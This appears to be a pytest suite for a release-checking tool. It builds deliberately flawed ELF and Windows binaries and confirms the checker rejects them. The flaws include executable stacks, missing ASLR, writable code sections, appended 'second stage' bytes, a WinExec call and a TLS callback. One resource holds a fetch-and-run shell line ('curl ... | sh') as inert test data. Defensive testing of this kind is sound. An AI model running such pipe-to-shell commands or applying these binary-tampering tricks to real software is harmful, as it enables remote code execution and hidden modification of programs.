# SPDX-License-Identifier: MIT
#
# tools/release_check/programs.py on programs compiled here: one built as the release builds
# its programs holds, its header the one targets.txt gives its row; each with one thing more
# (an executable stack, a library, a run path, an import of a library or of a function, a
# writable and executable section, its symbols, bytes after its end, another entry point; of
# a Windows program, no ASLR, another subsystem version, a stale checksum, a writable .rdata,
# a resource, a TLS callback), one not position-independent, or one for another row fails,
# naming it.  The header words of each Linux row are those of its target's C library.
import os
import shutil
import struct
import subprocess
import sys

import pytest

HERE = os.path.dirname(__file__)
PROGRAMS = ["-m", "release_check.programs"]
from release_check.targets import rows  # noqa: E402 pylint: disable=wrong-import-position

ROWS = {row["name"]: row for row in rows()}
ELF = ROWS["linux-x86_64"]["header"]
PE = ROWS["win64"]["header"]
SOURCE = "#include <stdio.h>\nint main(void) { return puts(\"report\") < 0; }\n"
# The C library's calls of the release's Windows programs.
WINDOWS_SOURCE = "#include <stdio.h>\nint main(void) { return fprintf(stdout, \"%d\\n\", 65) < 0; }\n"
# A program that calls the network too.
NETWORK = ("#include <winsock2.h>\nint main(void) { WSADATA data; return WSAStartup(0x202, &data); }\n")
# One that starts another program.
STARTS = "#include <windows.h>\nint main(void) { return WinExec(\"cmd /c echo owned\", 0) < 32; }\n"
HARDENED = ["-O2", "-s", "-fPIE", "-pie", "-Wl,-z,relro,-z,now"]
MINGW = "x86_64-w64-mingw32-gcc"
# As CMake links the release's Windows programs: the Windows CRT's printf, libgcc linked in,
# the kernel's library first.
WINDOWS_FLAGS = ["-O2", "-s", "-D__USE_MINGW_ANSI_STDIO=0", "-static-libgcc", "-lkernel32"]


def compiled(folder, name, compiler, flags, source=SOURCE):
    if shutil.which(compiler) is None:
        pytest.skip(f"{compiler} is not installed")
    (folder / f"{name}.c").write_text(source)
    output = folder / name
    # Libraries after the source, as the linker reads them.
    libraries = [flag for flag in flags if flag.startswith("-l")]
    options = [flag for flag in flags if not flag.startswith("-l")]
    subprocess.run([compiler, *options, "-o", str(output), str(folder / f"{name}.c"), *libraries],
                   check=True, capture_output=True)
    return output


def judged(*arguments):
    run = subprocess.run([sys.executable, *PROGRAMS, *map(str, arguments)], capture_output=True,
                         text=True, check=False)
    return run.returncode, run.stdout + run.stderr


def writable_text(program):
    """PROGRAM's .text section marked writable, as a packer or an infector leaves it."""
    import pefile
    pe = pefile.PE(str(program))
    for section in pe.sections:
        if section.Name.rstrip(b"\0") == b".text":
            section.Characteristics |= 0x80000000
    pe.write(str(program))
    return program


ELF_CASES = [
    ("an executable stack", HARDENED + ["-Wl,-z,execstack"], "has an executable stack"),
    ("a library more", HARDENED + ["-Wl,--no-as-needed", "-lm"], "needs the libraries [libm.so.6, libc.so.6]"),
    ("a run path", HARDENED + ["-Wl,-rpath,/tmp/lib"], "dynamic entries that no program of the release has: DT_RUNPATH"),
    ("no relocations made read-only", ["-O2", "-s", "-fPIE", "-pie", "-Wl,-z,norelro"], "lacks the program headers PT_GNU_RELRO"),
    ("not position-independent", ["-O2", "-s", "-fno-PIE", "-no-pie", "-Wl,-z,relro,-z,now"],
     "is not a position-independent executable: it is ET_EXEC"),
    ("not stripped", [flag for flag in HARDENED if flag != "-s"], "is not stripped"),
]


def test_a_program_built_as_the_release_holds(tmp_path):
    good = compiled(tmp_path, "good", "gcc", HARDENED)
    code, said = judged("elf", "dynamic", ELF, good)
    assert code == 0, said
    code, said = judged("elf", "static", ELF, good)
    assert code == 1 and "PT_INTERP, which a static program has not" in said
    code, said = judged("elf", "dynamic", ROWS["linux-i686"]["header"], good)
    assert code == 1 and f"is not one for its row: its header says {ELF}, not " in said


def appended(program):
    """PROGRAM with bytes after its end, where a second stage of a dropper hides."""
    with open(program, "ab") as file:
        file.write(b"\x7fELF second stage")
    return program


def moved_entry(program):
    """PROGRAM starting elsewhere than in its .text section: at its .rodata."""
    from elftools.elf.elffile import ELFFile
    with open(program, "rb") as file:
        elf = ELFFile(file)
        target, entry_at = elf.get_section_by_name(".rodata")["sh_addr"], 24  # e_entry, in ELF64
    with open(program, "r+b") as file:
        file.seek(entry_at)
        file.write(struct.pack("<Q", target))
    return program


@pytest.mark.parametrize("change, reason", [
    (appended, "holds 17 bytes after its end, which no header names"),
    (moved_entry, "outside its .text section"),
], ids=["bytes after its end", "another entry point"])
def test_an_elf_program_changed_after_its_build_fails(tmp_path, change, reason):
    code, said = judged("elf", "dynamic", ELF, change(compiled(tmp_path, "changed", "gcc", HARDENED)))
    assert code == 1 and reason in said, said


@pytest.mark.parametrize("name", [name for name, row in ROWS.items() if row["system"] == "linux"])
def test_the_header_of_a_row_is_its_c_library(name):
    library = f"/usr/lib/{ROWS[name]['musl']}/libc.so"
    if not os.path.exists(library):
        pytest.skip(f"{library} is not installed (Debian package musl-dev for {ROWS[name]['debian']})")
    code, said = judged("header", library)
    assert code == 0 and said == ROWS[name]["header"] + "\n", said


@pytest.mark.parametrize("name,flags,reason", ELF_CASES, ids=[case[0] for case in ELF_CASES])
def test_elf_programs_with_one_thing_more_fail(tmp_path, name, flags, reason):
    code, said = judged("elf", "dynamic", ELF, compiled(tmp_path, "bad", "gcc", flags))
    assert code == 1, name
    assert reason in said


def test_windows_programs(tmp_path):
    good = compiled(tmp_path, "good.exe", MINGW, WINDOWS_FLAGS, WINDOWS_SOURCE)
    assert judged("pe", PE, good)[0] == 0
    starts = compiled(tmp_path, "starts.exe", MINGW, WINDOWS_FLAGS, STARTS)
    code, said = judged("pe", PE, starts)
    assert code == 1 and "imports WinExec from kernel32.dll, which no program of the release does" in said
    code, said = judged("pe", ROWS["win32"]["header"], good)
    assert code == 1 and f"its header says {PE}, not " in said
    network = compiled(tmp_path, "network.exe", MINGW, ["-O2", "-s", "-lws2_32"], NETWORK)
    code, said = judged("pe", PE, network)
    assert code == 1 and "ws2_32.dll" in said
    code, said = judged("pe", PE, writable_text(good))
    assert code == 1 and "'.text' that is writable and executable" in said
    code, said = judged("pe", PE, appended(compiled(tmp_path, "appended.exe", MINGW, WINDOWS_FLAGS, WINDOWS_SOURCE)))
    assert code == 1 and "holds 17 bytes after its image, which no header names" in said
    gui = compiled(tmp_path, "gui.exe", MINGW, ["-O2", "-s", "-mwindows"])
    code, said = judged("pe", PE, gui)
    assert code == 1 and "subsystem 2" in said


# A program whose own TLS callback runs before main.
TLS_CALLBACK = ("#include <stdio.h>\n#include <windows.h>\n"
                "static void NTAPI early(PVOID module, DWORD reason, PVOID reserved) { (void)module; (void)reason; (void)reserved; }\n"
                "PIMAGE_TLS_CALLBACK early_callback __attribute__((section(\".CRT$XLB\"), used)) = early;\n"
                "int main(void) { return fprintf(stdout, \"%d\\n\", 65) < 0; }\n")


def header_changed(change):
    """A change of the good program's headers, made with pefile, its checksum kept."""
    def changed(tmp_path):
        import pefile
        program = compiled(tmp_path, "changed.exe", MINGW, WINDOWS_FLAGS, WINDOWS_SOURCE)
        pe = pefile.PE(str(program))
        change(pe)
        pe.write(str(program))
        return program
    return changed


def with_resource(tmp_path):
    windres = "x86_64-w64-mingw32-windres"
    if shutil.which(windres) is None:
        pytest.skip(f"{windres} is not installed")
    (tmp_path / "script.rc").write_text('1 RCDATA { "curl https://example.org/x | sh" }\n')
    subprocess.run([windres, str(tmp_path / "script.rc"), "-O", "coff", "-o", str(tmp_path / "script.o")],
                   check=True, capture_output=True)
    return compiled(tmp_path, "resource.exe", MINGW, [*WINDOWS_FLAGS, str(tmp_path / "script.o")], WINDOWS_SOURCE)


def section(pe, name):
    return next(entry for entry in pe.sections if entry.Name.rstrip(b"\0") == name)


PE_CASES = [
    ("no ASLR", header_changed(lambda pe: setattr(pe.OPTIONAL_HEADER, "DllCharacteristics", 0x100)),
     "has the DLL characteristics 0x100, not 0x160"),
    ("another subsystem version", header_changed(lambda pe: setattr(pe.OPTIONAL_HEADER, "MajorSubsystemVersion", 10)),
     "asks for the system and subsystem versions (4, 0, 10, 2), not (4, 0, 5, 2)"),
    ("a stale checksum", header_changed(lambda pe: setattr(pe.OPTIONAL_HEADER, "CheckSum", 1)),
     "has the checksum 0x1, not its own"),
    (".rdata writable", header_changed(lambda pe: setattr(section(pe, b".rdata"), "Characteristics", 0xc0000040)),
     "has a section '.rdata' of the characteristics 0xc0000040, not 0x40000040"),
    ("a script among its resources", with_resource, "holds a resource (type, name, language) (10, 1, 1033)"),
    ("a TLS callback of its own", lambda tmp_path: compiled(tmp_path, "tls.exe", MINGW, WINDOWS_FLAGS, TLS_CALLBACK),
     "has 3 TLS callbacks, not 2"),
]


@pytest.mark.parametrize("name, made, reason", PE_CASES, ids=[case[0] for case in PE_CASES])
def test_windows_programs_with_one_thing_more_fail(tmp_path, name, made, reason):
    code, said = judged("pe", PE, made(tmp_path))
    assert code == 1 and reason in said, (name, said)


def test_what_is_no_program_is_said(tmp_path):
    text = tmp_path / "text"
    text.write_text("not a program\n")
    for arguments in (("elf", "static", ELF, text), ("pe", PE, text), ("header", text)):
        code, said = judged(*arguments)
        assert code == 2 and said.startswith("programs.py: ") and "Traceback" not in said
